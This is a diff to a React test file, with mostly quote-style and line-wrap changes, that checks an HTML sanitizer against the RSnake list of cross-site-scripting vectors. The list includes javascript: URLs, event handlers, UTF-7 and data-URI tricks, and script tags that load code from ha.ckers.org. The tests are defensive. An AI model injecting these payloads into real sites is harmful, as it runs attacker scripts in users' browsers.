@@ -2,7 +2,6 @@ import { render } from "@testing-library/react";
 import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
 import { HtmlView, sanitizeHtml } from "./html_view";
 
-
 // From the RSnake list of cross-site-scripting vectors (SecLists, MIT licence); the lines that
 // carry markup.
 const vectors = [
@@ -22,30 +21,30 @@ const vectors = [
   "<IMG SRC=\"jav&#x0A;ascript:alert('XSS');\">",
   "<IMG SRC=\"jav&#x0D;ascript:alert('XSS');\">",
   "<IMG SRC=\" &#14;  javascript:alert('XSS');\">",
-  "<SCRIPT/XSS SRC=\"http://ha.ckers.org/xss.js\"></SCRIPT>",
+  '<SCRIPT/XSS SRC="http://ha.ckers.org/xss.js"></SCRIPT>',
   "<SCRIPT SRC=http://ha.ckers.org/xss.js?<B>",
   "<IMG SRC=\"javascript:alert('XSS')\"",
   "<SCRIPT>a=/XSS/",
-  "<INPUT TYPE=\"IMAGE\" SRC=\"javascript:alert('XSS');\">",
+  '<INPUT TYPE="IMAGE" SRC="javascript:alert(\'XSS\');">',
   "<BODY BACKGROUND=\"javascript:alert('XSS')\">",
   "<BODY ONLOAD=alert('XSS')>",
   "<IMG DYNSRC=\"javascript:alert('XSS')\">",
   "<IMG LOWSRC=\"javascript:alert('XSS')\">",
   "<BGSOUND SRC=\"javascript:alert('XSS');\">",
   "<BR SIZE=\"&{alert('XSS')}\">",
-  "<LAYER SRC=\"http://ha.ckers.org/scriptlet.html\"></LAYER>",
-  "<LINK REL=\"stylesheet\" HREF=\"javascript:alert('XSS');\">",
-  "<LINK REL=\"stylesheet\" HREF=\"http://ha.ckers.org/xss.css\">",
+  '<LAYER SRC="http://ha.ckers.org/scriptlet.html"></LAYER>',
+  '<LINK REL="stylesheet" HREF="javascript:alert(\'XSS\');">',
+  '<LINK REL="stylesheet" HREF="http://ha.ckers.org/xss.css">',
   "<STYLE>@import'http://ha.ckers.org/xss.css';</STYLE>",
-  "<META HTTP-EQUIV=\"Link\" Content=\"<http://ha.ckers.org/xss.css>; REL=stylesheet\">",
-  "<STYLE>BODY{-moz-binding:url(\"http://ha.ckers.org/xssmoz.xml#xss\")}</STYLE>",
+  '<META HTTP-EQUIV="Link" Content="<http://ha.ckers.org/xss.css>; REL=stylesheet">',
+  '<STYLE>BODY{-moz-binding:url("http://ha.ckers.org/xssmoz.xml#xss")}</STYLE>',
   "<IMG SRC='vbscript:msgbox(\"XSS\")'>",
-  "<IMG SRC=\"mocha:[code]\">",
-  "<IMG SRC=\"livescript:[code]\">",
-  "<META HTTP-EQUIV=\"refresh\" CONTENT=\"0;url=javascript:alert('XSS');\">",
-  "<META HTTP-EQUIV=\"refresh\" CONTENT=\"0;url=data:text/html;base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K\">",
-  "<META HTTP-EQUIV=\"Link\" Content=\"<javascript:alert('XSS')>; REL=stylesheet\">",
-  "<META HTTP-EQUIV=\"refresh\" CONTENT=\"0; URL=http://;URL=javascript:alert('XSS');\">",
+  '<IMG SRC="mocha:[code]">',
+  '<IMG SRC="livescript:[code]">',
+  '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert(\'XSS\');">',
+  '<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html;base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">',
+  '<META HTTP-EQUIV="Link" Content="<javascript:alert(\'XSS\')>; REL=stylesheet">',
+  '<META HTTP-EQUIV="refresh" CONTENT="0; URL=http://;URL=javascript:alert(\'XSS\');">',
   "<IFRAME SRC=\"javascript:alert('XSS');\"></IFRAME>",
   "<FRAMESET><FRAME SRC=\"javascript:alert('XSS');\"></FRAMESET>",
   "<TABLE BACKGROUND=\"javascript:alert('XSS')\">",
@@ -57,21 +56,21 @@ const vectors = [
   "<XSS STYLE=\"xss:expression(alert('XSS'))\">",
   "<STYLE TYPE=\"text/javascript\">alert('XSS');</STYLE>",
   "<STYLE>.XSS{background-image:url(\"javascript:alert('XSS')\");}</STYLE><A CLASS=XSS></A>",
-  "<STYLE type=\"text/css\">BODY{background:url(\"javascript:alert('XSS')\")}</STYLE>",
+  '<STYLE type="text/css">BODY{background:url("javascript:alert(\'XSS\')")}</STYLE>',
   "<BASE HREF=\"javascript:alert('XSS');//\">",
-  "<OBJECT TYPE=\"text/x-scriptlet\" DATA=\"http://ha.ckers.org/scriptlet.html\"></OBJECT>",
+  '<OBJECT TYPE="text/x-scriptlet" DATA="http://ha.ckers.org/scriptlet.html"></OBJECT>',
   "<OBJECT classid=clsid:ae24fdae-03c6-11d1-8b76-0080c744f389><param name=url value=javascript:alert('XSS')></OBJECT>",
   "<!--<value><![CDATA[<XML ID=I><X><C><![CDATA[<IMG SRC=\"javas<![CDATA[cript:alert('XSS');\">",
-  "<XML SRC=\"http://ha.ckers.org/xsstest.xml\" ID=I></XML>",
-  "<SCRIPT SRC=\"http://ha.ckers.org/xss.jpg\"></SCRIPT>",
+  '<XML SRC="http://ha.ckers.org/xsstest.xml" ID=I></XML>',
+  '<SCRIPT SRC="http://ha.ckers.org/xss.jpg"></SCRIPT>',
   "<!--#exec cmd=\"/bin/echo '<SCRIPT SRC'\"--><!--#exec cmd=\"/bin/echo '=http://ha.ckers.org/xss.js></SCRIPT>'\"-->",
-  "<META HTTP-EQUIV=\"Set-Cookie\" Content=\"USERID=&lt;SCRIPT&gt;alert('XSS')&lt;/SCRIPT&gt;\">",
-  "<HEAD><META HTTP-EQUIV=\"CONTENT-TYPE\" CONTENT=\"text/html; charset=UTF-7\"> </HEAD>+ADw-SCRIPT+AD4-alert('XSS');+ADw-/SCRIPT+AD4-",
-  "<SCRIPT a=\">\" SRC=\"http://ha.ckers.org/xss.js\"></SCRIPT>",
-  "<SCRIPT a=\">\" '' SRC=\"http://ha.ckers.org/xss.js\"></SCRIPT>",
-  "<SCRIPT \"a='>'\" SRC=\"http://ha.ckers.org/xss.js\"></SCRIPT>",
-  "<SCRIPT a=`>` SRC=\"http://ha.ckers.org/xss.js\"></SCRIPT>",
-  "<SCRIPT>document.write(\"<SCRI\");</SCRIPT>PT SRC=\"http://ha.ckers.org/xss.js\"></SCRIPT>",
+  '<META HTTP-EQUIV="Set-Cookie" Content="USERID=&lt;SCRIPT&gt;alert(\'XSS\')&lt;/SCRIPT&gt;">',
+  '<HEAD><META HTTP-EQUIV="CONTENT-TYPE" CONTENT="text/html; charset=UTF-7"> </HEAD>+ADw-SCRIPT+AD4-alert(\'XSS\');+ADw-/SCRIPT+AD4-',
+  '<SCRIPT a=">" SRC="http://ha.ckers.org/xss.js"></SCRIPT>',
+  '<SCRIPT a=">" \'\' SRC="http://ha.ckers.org/xss.js"></SCRIPT>',
+  '<SCRIPT "a=\'>\'" SRC="http://ha.ckers.org/xss.js"></SCRIPT>',
+  '<SCRIPT a=`>` SRC="http://ha.ckers.org/xss.js"></SCRIPT>',
+  '<SCRIPT>document.write("<SCRI");</SCRIPT>PT SRC="http://ha.ckers.org/xss.js"></SCRIPT>',
 ];
 
 const dangerousTags = "script, iframe, frame, frameset, object, embed, applet, base, meta, link, style, form";
@@ -99,7 +98,6 @@ function unsafeParts(root: ParentNode): string[] {
   });
   return found;
 }
-
 
 describe("HtmlView against the RSnake vectors", () => {
   const alert = vi.fn();
@@ -152,7 +150,9 @@ describe("HtmlView", () => {
   });
 
   it("keeps a picture but drops its script address and handler", () => {
-    const { getByTestId } = render(<HtmlView html={`<img src="javascript:alert(1)" alt="bus" onload="alert(2)">`} testId="html" />);
+    const { getByTestId } = render(
+      <HtmlView html={`<img src="javascript:alert(1)" alt="bus" onload="alert(2)">`} testId="html" />,
+    );
     const img = getByTestId("html").querySelector("img")!;
     expect(img.getAttribute("alt")).toBe("bus");
     expect(img.hasAttribute("src")).toBe(false);
@@ -178,8 +178,12 @@ describe("HtmlView", () => {
   });
 
   it("replaces content and styles when the HTML changes", () => {
-    const { getByTestId, rerender } = render(<HtmlView html="<p>old</p>" styles={{ p: { color: "blue" } }} testId="html" />);
-    rerender(<HtmlView html="<p>new</p><img src=x onerror=alert(1)>" styles={{ p: { color: "green" } }} testId="html" />);
+    const { getByTestId, rerender } = render(
+      <HtmlView html="<p>old</p>" styles={{ p: { color: "blue" } }} testId="html" />,
+    );
+    rerender(
+      <HtmlView html="<p>new</p><img src=x onerror=alert(1)>" styles={{ p: { color: "green" } }} testId="html" />,
+    );
     const root = getByTestId("html");
     expect(root.textContent).toBe("new");
     expect(root.querySelector("img")?.getAttribute("src")).toBe("x");
@@ -188,7 +192,9 @@ describe("HtmlView", () => {
   });
 
   it("ignores a selector that is not valid CSS", () => {
-    const { getByTestId } = render(<HtmlView html="<p>x</p>" styles={{ "p[": { color: "red" }, p: { color: "blue" } }} testId="html" />);
+    const { getByTestId } = render(
+      <HtmlView html="<p>x</p>" styles={{ "p[": { color: "red" }, p: { color: "blue" } }} testId="html" />,
+    );
     expect(getByTestId("html").querySelector("p")!.style.color).toBe("blue");
   });
 });
